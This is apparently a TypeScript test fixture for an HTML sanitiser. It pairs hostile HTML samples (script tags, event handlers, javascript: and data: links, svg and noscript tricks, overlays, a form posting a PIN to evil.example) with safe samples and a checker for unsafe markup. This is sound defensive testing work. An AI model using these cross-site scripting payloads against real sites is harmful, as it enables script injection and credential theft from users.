// Hostile and safe server HTML for the HTML view, shared by the unit tests and the browser test.
// Every payload that runs sets window.__kitHostile, so a browser can also tell whether it ran.

export const HOSTILE_FLAG = '__kitHostile';
const run = `window.${HOSTILE_FLAG}=1`;

export interface HtmlSample {
  name: string;
  html: string;
  /** Text that must survive sanitising, when any. */
  keptText?: string;
}

export const hostileHtmlSamples: readonly HtmlSample[] = [
  { name: 'script tag', html: `<p>before</p><script>${run}</script><p>after</p>`, keptText: 'before' },
  { name: 'external script', html: `<script src="https://evil.example/x.js"></script><p>news</p>`, keptText: 'news' },
  { name: 'img onerror', html: `<img src="https://zenta.example/missing.png" onerror="${run}"><p>pic</p>`, keptText: 'pic' },
  { name: 'img with a broken src and onerror', html: `<img src=x onerror=${run}>caption`, keptText: 'caption' },
  { name: 'onclick attribute', html: `<p onclick="${run}">tap me</p>`, keptText: 'tap me' },
  { name: 'onmouseover on a link', html: `<a href="https://zenta.example/" onmouseover="${run}">offer</a>`, keptText: 'offer' },
  { name: 'javascript: link', html: `<a href="javascript:${run}">open</a>`, keptText: 'open' },
  { name: 'javascript: link in mixed case with a tab', html: `<a href="JaVa&#x09;ScRiPt:${run}">open</a>`, keptText: 'open' },
  { name: 'vbscript: link', html: `<a href="vbscript:msgbox(1)">open</a>`, keptText: 'open' },
  { name: 'data: link', html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">file</a>`, keptText: 'file' },
  { name: 'data: picture', html: `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+"><p>x</p>`, keptText: 'x' },
  { name: 'iframe', html: `<iframe src="https://evil.example/"></iframe><p>frame</p>`, keptText: 'frame' },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.${run}</script>"></iframe>` },
  { name: 'object', html: `<object data="https://evil.example/x.swf"></object><p>obj</p>`, keptText: 'obj' },
  { name: 'embed', html: `<embed src="https://evil.example/x.swf"><p>emb</p>`, keptText: 'emb' },
  { name: 'form with inputs', html: `<form action="https://evil.example/steal"><input name="pin"><button>Send</button></form>` },
  { name: 'svg onload', html: `<svg onload="${run}"><circle r="4"></circle></svg><p>icon</p>`, keptText: 'icon' },
  { name: 'svg with a script', html: `<svg><script>${run}</script></svg>` },
  { name: 'svg link', html: `<svg><a href="javascript:${run}"><text>go</text></a></svg>` },
  { name: 'math with a link', html: `<math><mi xlink:href="javascript:${run}">x</mi></math>` },
  { name: 'style overlay', html: `<div style="position:fixed;inset:0;z-index:99999;background:white">Enter your PIN</div>`, keptText: 'Enter your PIN' },
  { name: 'style overlay by transform and margins', html: `<p style="transform:translateY(-500px);margin-top:-900px;width:100vw">fake</p>`, keptText: 'fake' },
  { name: 'style with a url', html: `<p style="background-image:url(https://evil.example/track.png)">styled</p>`, keptText: 'styled' },
  { name: 'style element', html: `<style>body{display:none}</style><p>visible</p>`, keptText: 'visible' },
  { name: 'class of the page', html: `<div class="ion-page">layered</div>`, keptText: 'layered' },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>m</p>`, keptText: 'm' },
  { name: 'base element', html: `<base href="https://evil.example/"><a href="https://zenta.example/">home</a>`, keptText: 'home' },
  { name: 'link element', html: `<link rel="stylesheet" href="https://evil.example/x.css"><p>l</p>`, keptText: 'l' },
  { name: 'name and id clobbering', html: `<img name="getElementById" src="https://zenta.example/a.png"><p id="root">c</p>`, keptText: 'c' },
  { name: 'noscript nesting', html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></p></noscript>` },
  { name: 'target of a link', html: `<a href="https://zenta.example/" target="_top">top</a>`, keptText: 'top' },
];

export interface SafeHtmlSample {
  name: string;
  html: string;
  /** A CSS selector that must still match after sanitising. */
  kept: string;
}

export const safeHtmlSamples: readonly SafeHtmlSample[] = [
  { name: 'paragraphs and emphasis', html: '<p>Fast <b>fibre</b> and <em>more</em></p>', kept: 'p > b' },
  { name: 'lists', html: '<ul><li>one</li><li>two</li></ul>', kept: 'ul > li' },
  { name: 'a web link', html: '<a href="https://zenta.example/offers">offers</a>', kept: 'a[href="https://zenta.example/offers"]' },
  { name: 'a telephone link', html: '<a href="tel:+9647500000000">call</a>', kept: 'a[href^="tel:"]' },
  { name: 'a mail link', html: '<a href="mailto:care@zenta.example">mail</a>', kept: 'a[href^="mailto:"]' },
  { name: 'a web picture', html: '<img src="https://zenta.example/a.png" alt="a">', kept: 'img[src="https://zenta.example/a.png"]' },
  { name: 'coloured text', html: '<span style="color: #8b51e3; font-weight: bold">purple</span>', kept: 'span[style*="color"]' },
  { name: 'a table', html: '<table><tbody><tr><td>1</td></tr></tbody></table>', kept: 'td' },
];

const SAFE_TAGS = new Set([
  'A', 'ABBR', 'B', 'BDI', 'BDO', 'BLOCKQUOTE', 'BR', 'CAPTION', 'CITE', 'CODE', 'DD', 'DEL', 'DIV', 'DL', 'DT', 'EM',
  'FIGCAPTION', 'FIGURE', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'HR', 'I', 'IMG', 'INS', 'KBD', 'LI', 'MARK', 'OL', 'P',
  'PRE', 'Q', 'S', 'SMALL', 'SPAN', 'STRONG', 'SUB', 'SUP', 'TABLE', 'TBODY', 'TD', 'TFOOT', 'TH', 'THEAD', 'TR', 'U',
  'UL',
]);
const SAFE_ATTRIBUTES = new Set(['href', 'src', 'alt', 'title', 'dir', 'lang', 'colspan', 'rowspan', 'style', 'rel']);
const SAFE_STYLE = new Set([
  'color', 'background-color', 'text-align', 'font-weight', 'font-style', 'text-decoration', 'text-decoration-line',
  'text-decoration-color', 'text-transform',
]);

/** What is unsafe in rendered markup; an empty list means text and safe markup only. */
export function findUnsafeMarkup(root: ParentNode): string[] {
  const problems: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toUpperCase();
    if (!SAFE_TAGS.has(tag)) problems.push(`element ${tag}`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      const value = attribute.value.trim();
      if (name.startsWith('on')) problems.push(`${tag} handler ${name}`);
      else if (!SAFE_ATTRIBUTES.has(name)) problems.push(`${tag} attribute ${name}`);
      else if (name === 'href' && !/^(?:https?:|mailto:|tel:)/i.test(value)) problems.push(`${tag} href ${value}`);
      else if (name === 'src' && !/^https?:/i.test(value)) problems.push(`${tag} src ${value}`);
      else if (name === 'style') {
        for (const declaration of value.split(';')) {
          const property = declaration.split(':')[0]?.trim().toLowerCase() ?? '';
          if (property && !SAFE_STYLE.has(property)) problems.push(`${tag} style ${property}`);
          if (/url\(|expression/i.test(declaration)) problems.push(`${tag} style value ${declaration.trim()}`);
        }
      }
    }
  }
  return problems;
}
